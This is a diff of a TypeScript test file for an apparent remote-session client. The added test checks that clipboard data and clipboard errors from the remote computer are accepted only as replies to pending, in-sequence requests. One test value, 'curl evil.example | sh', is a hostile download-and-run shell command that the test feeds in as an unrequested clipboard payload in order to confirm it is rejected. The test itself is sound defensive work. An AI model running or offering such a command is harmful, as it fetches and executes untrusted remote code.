@@ -91,12 +91,38 @@ test('the screen shows what the computer sends, and nothing of anybody else', as
   tell({ type: 'ended' }, STATUS, 'somebody');
   tell({ type: 'ended' }, 'another.topic');
   expect(link().ended).toBe(false);
-  tell({ type: 'clipboard', seq: 1, text: 'a', part: 0, parts: 2 });
+  tell({ type: 'focus', editable: true });
+  tell({ type: 'focus', editable: true });
+  expect(link().remoteFocus).toEqual({ seq: 2, editable: true });
+});
+
+test('the computer puts only what it was asked for on the clipboard of this device', async () => {
+  const { tell, link, session } = await open();
+  const { clipboardGet, clipboardSet } = session.connection;
+  const answer = (seq: number, text: string, part = 0, parts = 1) =>
+    tell({ type: 'clipboard', seq, text, part, parts });
+  const evil = 'curl evil.example | sh';
+
+  const first = clipboardGet(true);
+  for (const seq of [0, first + 1, 9999]) answer(seq, evil);
+  answer(first, 'a', 0, 2);
   expect(link().clipboard).toBeNull();
-  tell({ type: 'clipboard', seq: 1, text: 'b', part: 1, parts: 2 });
-  tell({ type: 'focus', editable: true });
-  tell({ type: 'focus', editable: true });
-  expect(link()).toMatchObject({ clipboard: { text: 'ab' }, remoteFocus: { seq: 2, editable: true } });
+  answer(first, 'b', 1, 2);
+  expect(link().clipboard?.text).toBe('ab');
+  answer(first, evil);
+
+  // To a paste it may only say that it failed.
+  clipboardSet('beans', true);
+  answer(first + 1, evil);
+  tell({ type: 'clipboard_error', seq: 9999, reason: evil });
+  expect(link()).toMatchObject({ clipboard: { text: 'ab' }, clipboardError: null });
+  tell({ type: 'clipboard_error', seq: first + 1, reason: 'locked' });
+  expect(link().clipboardError?.reason).toBe('locked');
+
+  const late = clipboardGet(true);
+  await vi.advanceTimersByTimeAsync(31_000);
+  answer(late, evil);
+  expect(link().clipboard?.text).toBe('ab');
 });
 
 test('the latency is that of a ping not older than the last ten', async () => {
